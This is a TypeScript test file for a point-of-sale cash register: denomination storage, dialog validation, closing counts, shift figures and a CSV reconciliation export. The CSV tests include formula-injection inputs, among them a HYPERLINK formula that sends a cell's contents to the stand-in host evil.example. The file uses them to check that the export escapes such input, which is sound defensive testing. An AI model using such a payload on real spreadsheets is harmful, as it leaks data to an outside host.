// The cash register's pure parts: counting, dialogs' rules and the conference file.
process.env.TZ = "America/Sao_Paulo";
import { describe, expect, it } from "vitest";
import type { AuditLog, CancelledSale, CashSession } from "../../../domain/records";
import type { CashExpectation } from "../../../domain/derived/cashRegister";
import type { Sale } from "../../../domain/derived/salesHistory";
import { cashDenominations, cashDenominationsKey, loadCashDenominations, selectCashDenominations } from "./cashDenominations";
import { canOpenCash, canSaveCashMovement, cashMovementDescription } from "./cashMovementReasons";
import { closeCashCount } from "./closeCashCount";
import { conferenceAudit, conferenceCsv, conferenceFigures, conferenceFileName } from "./cashConference";
import { signedCurrency } from "./cashSigned";
import { isFreeShortcut, shiftFigures, shiftTimeline } from "./shiftFigures";

const all = cashDenominations.map((d) => d.value);
const storageWith = (text: string | null) => ({ getItem: () => text });

describe("stored denominations", () => {
  it.each([
    ["missing", null, all],
    ["empty list", "[]", all],
    ["not JSON", "abc", all],
    ["not an array", '{"a":1}', all],
    ["a choice", "[0.5, 200]", [0.5, 200]],
  ])("%s", (_name, text, values) => {
    expect(loadCashDenominations(storageWith(text))).toEqual(values);
  });

  it("selects in table order, and all for a non-array", () => {
    expect(selectCashDenominations([0.5, 200]).map((d) => d.label)).toEqual(["R$ 200", "R$ 0,50"]);
    expect(selectCashDenominations("x")).toHaveLength(12);
    expect(cashDenominationsKey).toBe("quintavo-cash-denominations");
  });
});

describe("opening and movement dialogs", () => {
  it.each([
    ["0", true],
    ["", false],
    ["  ", false],
    ["-1", false],
    ["abc", false],
    ["50.5", true],
  ])("opening with %j → %s", (value, enabled) => {
    expect(canOpenCash(value)).toBe(enabled);
  });

  it.each([
    ["0", "Despesa emergencial", "", false],
    ["10", null, "", false],
    ["10", "Outro", "   ", false],
    ["10", "Outro", "x", true],
    ["10", "Troco para operação", "", true],
    ["", "Troco para operação", "", false],
  ])("movement %j %j %j → %s", (value, reason, text, enabled) => {
    expect(canSaveCashMovement(value, reason, text)).toBe(enabled);
  });

  it.each([
    ["Outro", " x ", "x"],
    ["Troco para operação", "", "Troco para operação"],
    ["Pagamento de fornecedor", " Ambev ", "Pagamento de fornecedor · Ambev"],
  ])("description of %j with %j", (reason, text, description) => {
    expect(cashMovementDescription(reason, text)).toBe(description);
  });
});

describe("closing count", () => {
  const rows = selectCashDenominations(all);
  const base = { mode: "manual" as const, typed: "", rows, counts: {}, expected: 100, reason: "" };
  it.each([
    ["nothing typed", { typed: "" }, { hasEntry: false, difference: 0, canClose: false }],
    ["equal, earlier reason ignored", { typed: "100", reason: "x" }, { difference: 0, label: "Valor conferido", preview: "R$\u00a00,00", needsReason: false, canClose: true }],
    ["0.004 off rounds to 0", { typed: "100,004" }, { difference: 0, canClose: true }],
    ["short without reason", { typed: "94" }, { difference: -6, label: "Falta R$\u00a06,00", preview: "\u2212R$\u00a06,00", needsReason: true, canClose: false }],
    ["short with blank reason", { typed: "94", reason: "  " }, { canClose: false }],
    ["over with reason", { typed: "104", reason: "troco" }, { difference: 4, label: "Sobra R$\u00a04,00", preview: "+R$\u00a04,00", canClose: true }],
    ["counter all empty", { mode: "contador" as const, counts: { "100": "", "0.1": "0" } }, { hasEntry: false, canClose: false }],
    ["counter 3 × 0.10 against 0.30", { mode: "contador" as const, counts: { "0.1": "3" }, expected: 0.3 }, { hasEntry: true, difference: 0, canClose: true }],
    ["counter junk counts as 0", { mode: "contador" as const, counts: { "50": "2", "20": "abc" } }, { counted: 100, difference: 0 }],
  ])("%s", (_name, over, expected) => {
    expect(closeCashCount({ ...base, ...over })).toMatchObject(expected);
  });

  it("a counter total is not rounded", () => {
    const count = closeCashCount({ ...base, mode: "contador", counts: { "0.1": "3" }, expected: 0 });
    expect(count.counted).toBe(0.1 * 3);
  });

  it.each([
    [0, "R$\u00a00,00"],
    [-0.001 + 0.001, "R$\u00a00,00"],
    [-0, "R$\u00a00,00"],
    [4, "+R$\u00a04,00"],
    [-6, "-R$\u00a06,00"],
  ])("signed %s", (value, text) => {
    expect(signedCurrency(value).replace("\u2212", "-")).toBe(text);
  });
});

describe("conference file", () => {
  const session = (over: Partial<CashSession>): CashSession => ({
    id: "s", openedAt: new Date(2025, 2, 10, 8, 0).toISOString(), openingAmount: 100, closedAt: new Date(2025, 2, 10, 18, 30).toISOString(),
    countedAmount: 113.3, operator: null, notes: null, ...over,
  });
  const sale = (date: Date, payments: [string, number][]): Sale => ({
    id: date.toISOString(), date: date.toISOString(), items: [], total: payments.reduce((s, [, v]) => s + v, 0),
    payments: payments.map(([method, value]) => ({ method, value })),
  });
  const sales = [
    sale(new Date(2025, 2, 10, 19), [["dinheiro", 500]]),
    sale(new Date(2025, 2, 10, 18, 30), [["dinheiro", 30], ["pix", 30]]),
    sale(new Date(2025, 2, 10, 8, 0), [["dinheiro", 0.1], ["dinheiro", 0.2]]),
    sale(new Date(2025, 2, 10, 7, 59), [["dinheiro", 70]]),
  ];
  const expectation: CashExpectation = { dinheiroSales: 30.3, sangrias: 20, suprimentos: 10, sessionMovements: [], expected: 120.3 };
  const cancelled = (date: Date): CancelledSale => ({ id: "c", date: date.toISOString(), total: 5, itemCount: 1, operatorName: null, reason: "erro" });
  const cancelledSales = [cancelled(new Date(2025, 2, 10, 12)), cancelled(new Date(2025, 2, 11, 12))];

  it("the window's sales and payments, both ends included", () => {
    const f = conferenceFigures(session({}), sales, expectation, cancelledSales, Date.now());
    expect(f.sales).toHaveLength(2);
    expect(f.paymentsTotal).toBeCloseTo(60.3, 10);
    expect(f.byMethod.get("pix")).toBe(30);
    expect(f.cancelled).toHaveLength(1);
    expect(f.difference).toBe(-7);
  });

  describe("audit entries of the shift", () => {
    const at = (h: number, m: number, s = 0) => new Date(2025, 2, 10, h, m, s).toISOString();
    const log = (action: string, createdAt: string): AuditLog => ({ id: `${action}@${createdAt}`, action, description: action, operatorName: null, createdAt });
    const opened = log("caixa_aberto", at(8, 0));
    const closedLate = log("caixa_fechado", at(18, 30, 1));
    const nextOpened = log("caixa_aberto", at(19, 0));
    const nextClosed = log("caixa_fechado", at(22, 0));
    const ids = (logs: AuditLog[]) => logs.map((l) => l.id);
    // Newest first, as the root keeps them.
    const newestFirst = (...logs: AuditLog[]) => [...logs].sort((a, b) => b.createdAt.localeCompare(a.createdAt));
    it.each([
      ["its closing, written after the closing instant", newestFirst(opened, closedLate, nextOpened, nextClosed), [closedLate, opened]],
      ["no later shift's entries when its own closing was never written", newestFirst(opened, nextOpened, nextClosed), [opened]],
      ["its withdrawals, not the other actions", newestFirst(opened, log("sangria", at(12, 0)), log("venda_registrada", at(12, 1)), closedLate), [closedLate, log("sangria", at(12, 0)), opened]],
    ])("%s", (_name, logs, shown) => {
      expect(ids(conferenceAudit(logs, session({}), Date.now()))).toEqual(ids(shown));
    });

    it("an open shift's runs to now", () => {
      const open = session({ closedAt: null, countedAmount: null });
      expect(ids(conferenceAudit(newestFirst(opened, closedLate), open, Date.parse(at(18, 0))))).toEqual(ids([opened]));
      expect(ids(conferenceAudit(newestFirst(opened, closedLate), open, Date.parse(at(18, 31))))).toEqual(ids([closedLate, opened]));
    });
  });

  it("is the sixteen rows byte for byte", () => {
    const s = session({});
    const text = conferenceCsv(s, expectation, conferenceFigures(s, sales, expectation, cancelledSales, Date.now()));
    expect(text).toBe(
      [
        '"RELATÓRIO DE CONFERÊNCIA DE CAIXA"',
        '"Abertura";"10/03, 08:00"',
        '"Fechamento";"10/03, 18:30"',
        '"Responsável";"Sem operador"',
        "",
        '"Saldo inicial";"100.00"',
        '"Vendas";"60.30"',
        '"Saldo esperado";"120.30"',
        '"Saldo contado";"113.30"',
        '"Diferença";"-7.00"',
        "",
        '"Sangrias";"20.00"',
        '"Suprimentos";"10.00"',
        '"Cancelamentos";"1"',
        "",
        `"Assinatura do responsável";"${"_".repeat(32)}"`,
      ].join("\n"),
    );
    expect(text).not.toMatch(/\r|\n$/);
  });

  it.each([
    ["a quoted operator", { operator: 'Jo"ão' }, 3, '"Responsável";"Jo""ão"'],
    ["an operator typed as a formula", { operator: "=1+1" }, 3, `"Responsável";"'=1+1"`],
    ["an operator starting with +", { operator: "+x" }, 3, `"Responsável";"'+x"`],
    ["an operator starting with @", { operator: "@x" }, 3, `"Responsável";"'@x"`],
    ["an operator starting with a tab", { operator: "\tx" }, 3, `"Responsável";"'\tx"`],
    [
      "a link formula with quotes",
      { operator: '=HYPERLINK("http://evil.example/?x="&B6;"Conferido")' },
      3,
      `"Responsável";"'=HYPERLINK(""http://evil.example/?x=""&B6;""Conferido"")"`,
    ],
    ["an operator typed as a negative decimal", { operator: "-5.00" }, 3, '"Responsável";"-5.00"'],
    ["a negative difference stays a figure", { countedAmount: 115.3 }, 9, '"Diferença";"-5.00"'],
    ["a difference that rounds to zero", { countedAmount: 120.304 }, 9, '"Diferença";"0.00"'],
    ["a slightly negative zero", { countedAmount: 120.296 }, 9, '"Diferença";"0.00"'],
    ["no count", { countedAmount: null }, 8, '"Saldo contado";"0.00"'],
    ["still open", { closedAt: null }, 2, '"Fechamento";""'],
  ])("%s", (_name, over, line, row) => {
    const s = session(over);
    const lines = conferenceCsv(s, expectation, conferenceFigures(s, sales, expectation, cancelledSales, Date.now())).split("\n");
    expect(lines[line]).toBe(row);
    expect(lines).toHaveLength(16);
  });

  it("is named after the closing day, else the opening day", () => {
    expect(conferenceFileName(session({ closedAt: "2025-03-10T21:30:00.000Z" }))).toBe("Quintavo-conferencia-caixa-2025-03-10.csv");
    expect(conferenceFileName(session({ openedAt: "2025-03-09T11:00:00.000Z", closedAt: null }))).toBe("Quintavo-conferencia-caixa-2025-03-09.csv");
  });
});

describe("open shift", () => {
  const opened: CashSession = {
    id: "s", openedAt: new Date(2025, 2, 10, 8).toISOString(), openingAmount: 100, closedAt: null, countedAmount: null, operator: null, notes: null,
  };
  const at = (h: number) => new Date(2025, 2, 10, h).toISOString();
  const sales: Sale[] = [
    { id: "v2", date: at(10), total: 60, items: [], payments: [{ method: "dinheiro", value: 30 }, { method: "pix", value: 30 }] },
    { id: "v0", date: at(7), total: 500, items: [], payments: [{ method: "dinheiro", value: 500 }] },
  ];

  it("a sale half cash, half PIX adds only its cash half to the cash of sales", () => {
    const f = shiftFigures(opened, sales, new Map());
    expect(f.sales.map((s) => s.id)).toEqual(["v2"]);
    expect([f.total, f.cashOfSales, f.digital, f.profit]).toEqual([60, 30, 30, 60]);
  });

  it("the timeline is newest first with its signs", () => {
    const movements = [
      { id: "m1", sessionId: "s", type: "sangria", value: 20, description: "x", date: at(9) },
      { id: "m2", sessionId: "s", type: "suprimento", value: 10, description: null, date: at(11) },
    ];
    expect(shiftTimeline(opened, shiftFigures(opened, sales, new Map()).sales, movements).map((e) => `${e.type}${e.sign}${e.value}`)).toEqual([
      "suprimento+10", "venda+60", "sangria-20", "abertura100",
    ]);
  });

  const key = (over: Partial<KeyboardEvent> & { tagName?: string }) => ({
    defaultPrevented: false, altKey: false, ctrlKey: false, metaKey: false, target: { tagName: over.tagName ?? "BODY" } as never, ...over,
  });
  it.each([
    ["plain", key({}), true],
    ["handled", key({ defaultPrevented: true }), false],
    ["alt", key({ altKey: true }), false],
    ["ctrl", key({ ctrlKey: true }), false],
    ["meta", key({ metaKey: true }), false],
    ["in an input", key({ tagName: "input" }), false],
    ["in a text area", key({ tagName: "TEXTAREA" }), false],
    ["in a select", key({ tagName: "SELECT" }), false],
  ])("a function key %s → %s", (_name, event, free) => {
    expect(isFreeShortcut(event)).toBe(free);
  });
});
